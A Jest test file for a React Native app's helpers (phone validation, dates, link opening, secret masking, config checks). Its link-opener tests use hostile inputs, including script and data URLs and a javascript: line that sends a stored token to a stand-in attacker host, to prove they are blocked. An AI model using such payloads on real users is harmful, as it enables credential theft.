import { Linking } from 'react-native';
import { configProblems, Config } from './config';
import { getCurrentDateTime, getLeaders, getLiveExpireDays, timestampToYMD } from './format';
import { openBrowser } from './links';
import { maskSecrets } from './logger';
import { validatePhoneNumber } from './validation';

describe('validatePhoneNumber', () => {
  // The patterns are anchored and take no country prefix, so twelve digits or a leading +86 fail,
  // as does a second digit below 3. A number is refused even when its digits are right, because
  // only text is accepted.
  it.each<[unknown, boolean]>([
    ['13800000001', true],
    ['19912345678', true],
    ['teacher@example.edu', true],
    ['a.b+c@mail.school.cn', true],
    ['12800000001', false],
    ['138000000011', false],
    ['+8613800000001', false],
    [13800000001, false],
    ['teacher@example', false],
    ['', false],
    [null, false],
  ])('%p → %p', (value, valid) => expect(validatePhoneNumber(value)).toBe(valid));
});

describe('getLeaders', () => {
  it.each<[{ name?: string }[] | undefined, string]>([
    [[], '暂无数据'],
    [undefined, '暂无数据'],
    [[{ name: '张伟' }, { name: '李娜' }], '张伟，李娜'],
  ])('%p → %p', (leaders, text) => expect(getLeaders(leaders)).toBe(text));
});

describe('dates', () => {
  const DAY = 86400000;
  beforeEach(() => jest.useFakeTimers({ now: new Date(2026, 11, 23, 10, 0, 0) }));
  afterEach(() => jest.useRealTimers());

  // The days left of 30 are rounded down: at 29.5 days old, half a day remains and counts as 0,
  // while at 29 days old the result is 1.
  it.each<[string, number, number]>([
    ['exactly 30 days ago', 30, 0],
    ['29.5 days ago', 29.5, 0],
    ['29 days ago', 29, 1],
    ['just now', 0, 30],
  ])('getLiveExpireDays of %s', (_label, daysAgo, days) => {
    expect(getLiveExpireDays(Date.now() - daysAgo * DAY)).toBe(days);
    expect(getLiveExpireDays(new Date(Date.now() - daysAgo * DAY).toISOString())).toBe(days);
  });

  it('getLiveExpireDays of a text that is no date is no number, so not expired', () => {
    const days = getLiveExpireDays('not a date');
    expect(Number.isNaN(days)).toBe(true);
    expect(days <= 0).toBe(false);
  });

  // Only 'minutes' and 'day' shorten the text; an absent or unknown precision falls back to
  // seconds.
  it.each([
    ['seconds', '2026-01-05 09:07:03'],
    [undefined, '2026-01-05 09:07:03'],
    ['anything', '2026-01-05 09:07:03'],
    ['minutes', '2026-01-05 09:07'],
    ['day', '2026-01-05'],
  ])('getCurrentDateTime with %p', (precision, text) => {
    expect(getCurrentDateTime(new Date(2026, 0, 5, 9, 7, 3), precision)).toBe(text);
  });

  it('timestampToYMD splits a moment in local time', () => {
    // The moment is built from local parts, so the expectation holds in any time zone. The year
    // stays a number, while the other parts are text padded to two digits.
    expect(timestampToYMD(new Date(2026, 2, 4, 0, 5, 9).getTime())).toEqual({
      year: 2026,
      month: '03',
      day: '04',
      hours: '00',
      minutes: '05',
      seconds: '09',
    });
  });
});

describe('openBrowser', () => {
  it('opens the trimmed address even when the platform doubts it, and never throws', async () => {
    // The hooks declared further down cover this test too, since Jest collects the whole
    // `describe` before running anything.
    jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(false);
    const open = jest.spyOn(Linking, 'openURL').mockRejectedValue(new Error('no handler'));
    await expect(openBrowser('  https://example.edu/a?b=1  ')).resolves.toBeUndefined();
    expect(open).toHaveBeenCalledWith('https://example.edu/a?b=1');
  });

  // Linking's methods are already mocks under the preset: spying hands back the same ones.
  beforeEach(() => jest.clearAllMocks());
  afterEach(() => jest.restoreAllMocks());

  it('still hands an allowed address over when canOpenURL itself fails', async () => {
    jest.spyOn(Linking, 'canOpenURL').mockRejectedValue(new Error('no queries declared'));
    const open = jest.spyOn(Linking, 'openURL').mockResolvedValue(undefined);
    await openBrowser('tel:13800000001');
    expect(open).toHaveBeenCalledWith('tel:13800000001');
  });

  it.each([
    ['http://example.edu/', true],
    ['HTTPS://example.edu/a.pdf', true],
    ['mailto:teacher@example.edu', true],
    ['tel:13800000001', true],
    ['sms:13800000001', true],
    ['javascript:alert(1)', false],
    [' JavaScript:alert(1)', false],
    ['data:text/html,<script>1</script>', false],
    ['file:///data/data/app/secrets', false],
    ['intent://scan#Intent;scheme=zxing;end', false],
    ['//example.edu/no-scheme', false],
    ['', false],
  ])('%p is handed to the system: %p', async (address, handed) => {
    jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
    const open = jest.spyOn(Linking, 'openURL').mockResolvedValue(undefined);
    await openBrowser(address);
    expect(open).toHaveBeenCalledTimes(handed ? 1 : 0);
  });

  describe('on the web', () => {
    const { openBrowser: openInTab } = jest.requireActual<typeof import('./links.web')>('./links.web');
    // Reads the mock when called, because `beforeEach` installs a new spy on `console.error` for
    // each test.
    const logged = () => jest.mocked(console.error).mock.calls.map((c) => String(c[0]));
    let windowOpen: jest.Mock;
    beforeEach(() => {
      jest.spyOn(console, 'error').mockImplementation(() => undefined);
      windowOpen = jest.fn();
      (globalThis as { window?: unknown }).window = { open: windowOpen };
    });
    afterEach(() => delete (globalThis as { window?: unknown }).window);

    it('opens a new tab cut off from the app, and writes no failure when it opened', async () => {
      // `opener` starts as an object, so finding null later proves that the code cut the link
      // itself.
      const tab = { opener: {} as unknown };
      windowOpen.mockReturnValue(tab);
      await openInTab(' https://example.edu/f.pdf ');
      // The match is exact, so a third argument would fail. With 'noopener' there, `window.open`
      // returns null even on success, which would look the same as a blocked pop-up.
      expect(windowOpen).toHaveBeenCalledWith('https://example.edu/f.pdf', '_blank');
      expect(tab.opener).toBeNull();
      expect(logged()).toEqual([]);
    });

    it('reports a blocked pop-up, and opens no script address at all', async () => {
      windowOpen.mockReturnValue(null);
      await openInTab('https://example.edu/');
      await openInTab('javascript:fetch("//evil.example/?t="+localStorage.token)');
      expect(windowOpen).toHaveBeenCalledTimes(1);
      expect(logged()).toEqual([
        expect.stringContaining('无法打开链接：https://example.edu/'),
        expect.stringContaining('无法打开链接：javascript:'),
      ]);
    });
  });
});

describe('maskSecrets', () => {
  // Only the secret's value is replaced: neighbouring fields such as `projectId` and `account`
  // survive, and so does `refresh_token` as a path segment.
  it.each([
    ['https://h5/#/downLoad?token=abc.def&projectId=7', 'https://h5/#/downLoad?token=***&projectId=7'],
    [
      '{"account":"138","password":"Teach@2026","code":"123456"}',
      '{"account":"138","password":"***","code":"***"}',
    ],
    ['Authorization: Bearer eyJhbGciOi.x.y', 'Authorization: Bearer ***'],
    ['/center/user/refresh_token?refreshToken=r1', '/center/user/refresh_token?refreshToken=***'],
  ])('%p', (text, masked) => expect(maskSecrets(text)).toBe(masked));
});

describe('configuration', () => {
  // A valid baseline; each failing case below overrides a single key, so the reported problem can
  // be traced to that change.
  const good = {
    baseUrl: 'https://p.example.edu/vroom/qorv/api/',
    iframeBaseUrl: 'https://p.example.edu/vroomapp-h5/#/',
    statisticsBaseUrl: 'https://s.example.edu/vroom/datacenter/',
    qrCodeUrl: 'https://p.example.edu/vroomapp-h5/#/invite/',
    vroomDefaultUrl: 'https://files.example.edu/vroom.png',
    userImgMan: 'https://files.example.edu/m.png',
    userImgWoman: 'https://files.example.edu/w.png',
    secretKey: 'ab'.repeat(32),
    userSdk: '1400123456',
    nowVersion: '2.0.1',
    appName: 'Veltrane',
  };

  it('finds nothing wrong with well-formed settings, including the defaults', () => {
    expect(configProblems(good)).toEqual([]);
    expect(configProblems()).toEqual([]);
    expect([Config.nowVersion, Config.appName]).toEqual(['2.0.1', 'Veltrane']);
  });

  // In order, the rows lack the trailing slash, the scheme, the `#/` ending and the `vroom/` path
  // segment; then come a key that is not hex and an id of five digits instead of ten.
  it.each<[string, Partial<typeof good>]>([
    ['baseUrl', { baseUrl: 'https://p.example.edu/vroom/qorv/api' }],
    ['baseUrl', { baseUrl: 'p.example.edu/vroom/qorv/api/' }],
    ['iframeBaseUrl', { iframeBaseUrl: 'https://p.example.edu/vroomapp-h5/' }],
    ['statisticsBaseUrl', { statisticsBaseUrl: 'https://s.example.edu/datacenter/' }],
    ['secretKey', { secretKey: 'not-hex' }],
    ['userSdk', { userSdk: '12345' }],
  ])('reports a malformed %s', (key, change) => {
    // Joining lets the key's name appear in any of the problems; an empty list becomes empty text
    // and fails the check.
    expect(configProblems({ ...good, ...change }).join('\n')).toContain(key);
  });
});
